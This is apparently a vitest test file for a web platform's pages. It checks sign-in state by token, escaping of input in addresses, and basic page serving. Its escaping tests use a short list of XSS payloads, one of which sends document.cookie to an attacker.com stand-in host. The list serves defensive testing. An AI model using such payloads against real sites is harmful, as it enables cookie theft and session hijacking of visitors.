/*
 * Requests the HTML pages from a running in-memory platform and looks for marks in the returned
 * text. The account pages are tried with a valid, an empty, an unknown and an absent token. The
 * escaping group sends markup through the address, and the last group checks that ordinary pages
 * are served. One platform and one distributor token, both made before the tests, serve the whole
 * file.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { productWithMedia } from '../fixtures'
import { startPlatform, type RunningPlatform } from '../server'
import { testAccounts } from '../testAccounts'
import { signIn } from '../testHelpers'

// A few payloads from the public lists github.com/payload-box/xss-payload-list and
// SecLists Fuzzing/XSS (XSS-Cheat-Sheet-PortSwigger.txt).
const XSS = [
  '"><img src=x onerror=prompt(/omur/)>',
  '");</script><script>alert(1)</script>"',
  '"><svg/onload;=alert(1)>',
  "'><script>document.location='http://www.attacker.com/cgi-bin/cookie.cgi?foo='+document.cookie</script>'",
  '<a href="javascript&colon;alert&lpar;document&period;domain&rpar;">Click Here</a>',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
]

let platform: RunningPlatform
let token: string

beforeAll(async () => {
  platform = await startPlatform({ dbFile: ':memory:', port: 0 })
  token = await signIn(platform.url, testAccounts.distributor)
})
afterAll(() => platform.close())

async function get(path: string): Promise<{ status: number; html: string; type: string }> {
  const res = await fetch(platform.url + path)
  return { status: res.status, html: await res.text(), type: res.headers.get('content-type') ?? '' }
}

describe('account pages', () => {
  const pages = [
    'user_direcciones.php',
    'user_usuarios.php',
    'user_profile.php?id=new',
    'user_password.php',
  ]

  it.each(pages)('%s shows a signed-in visitor as signed in, without the token', async (page) => {
    // One page already has a query string, so its token must be joined with an ampersand:
    // user_profile.php?id=new becomes user_profile.php?id=new&authToken=... The others need a
    // question mark.
    const sep = page.includes('?') ? '&' : '?'
    const { status, html, type } = await get(`${page}${sep}authToken=${token}`)
    expect(status).toBe(200)
    expect(type).toContain('text/html')
    expect(html).toContain('data-session="signed-in"')
    expect(html).not.toContain(token)
  })

  it.each(pages)('%s shows a missing or unknown token as signed out', async (page) => {
    const sep = page.includes('?') ? '&' : '?'
    // The second value has 64 hexadecimal characters, the form of a real token, but belongs to no
    // session. The request after the loop leaves the parameter out altogether.
    for (const t of ['', 'ef'.repeat(32)]) {
      const { html } = await get(`${page}${sep}authToken=${t}`)
      expect(html).toContain('data-session="signed-out"')
    }
    expect((await get(page)).html).toContain('data-session="signed-out"')
  })

  it('lists the users of the signed-in company only', async () => {
    // This user and the installer account share a company, so the installer's address must be
    // listed although somebody else is signed in.
    const installerToken = await signIn(platform.url, testAccounts.installerUser)
    const { html } = await get(`user_usuarios.php?authToken=${installerToken}`)
    expect(html).toContain(testAccounts.installer.email)
    expect(html).not.toContain(testAccounts.distributor.email)
  })
})

describe('escaping', () => {
  it.each(XSS)('/s/ shows the reference %s as text', async (payload) => {
    // Encoding keeps the payload in one path segment; a bare slash inside it would otherwise split
    // the route.
    const { status, html } = await get(`s/${encodeURIComponent(payload)}`)
    expect(status).toBe(200)
    expect(html).not.toContain(payload)
    // Catches a payload that was altered yet still opens a tag, which the exact comparison above
    // would miss.
    expect(html).not.toMatch(/<(script|svg|img src=x)/i)
  })

  it.each(XSS)('the product page does not echo the id %s', async (payload) => {
    // None of the payloads converts to a number, so the lookup is skipped and the 404 page
    // answers. That page repeats the id in escaped form, hence the check for the raw text.
    const { status, html } = await get(`producto_detalle.php?id=${encodeURIComponent(payload)}`)
    expect(status).toBe(404)
    expect(html).not.toContain(payload)
    expect(html).not.toMatch(/<(script|svg|img src=x)/i)
  })

  it('shows a kit reference as it was given', async () => {
    const { html } = await get('s/KMGJABCDE12X3454NW')
    expect(html).toContain('<strong data-reference>KMGJABCDE12X3454NW</strong>')
  })
})

describe('site pages', () => {
  it('shows a product page with its name and part number', async () => {
    const { status, html } = await get(`producto_detalle.php?id=${productWithMedia.id}`)
    expect(status).toBe(200)
    expect(html).toContain(productWithMedia.titulo)
    expect(html).toContain(productWithMedia.sku)
  })

  // The empty path requests the base address itself, which is the home page.
  it.each(['', 'contacto', 'presupuestos', 'noticias'])('serves /%s as HTML', async (path) => {
    const { status, type } = await get(path)
    expect(status).toBe(200)
    expect(type).toContain('text/html')
  })
})
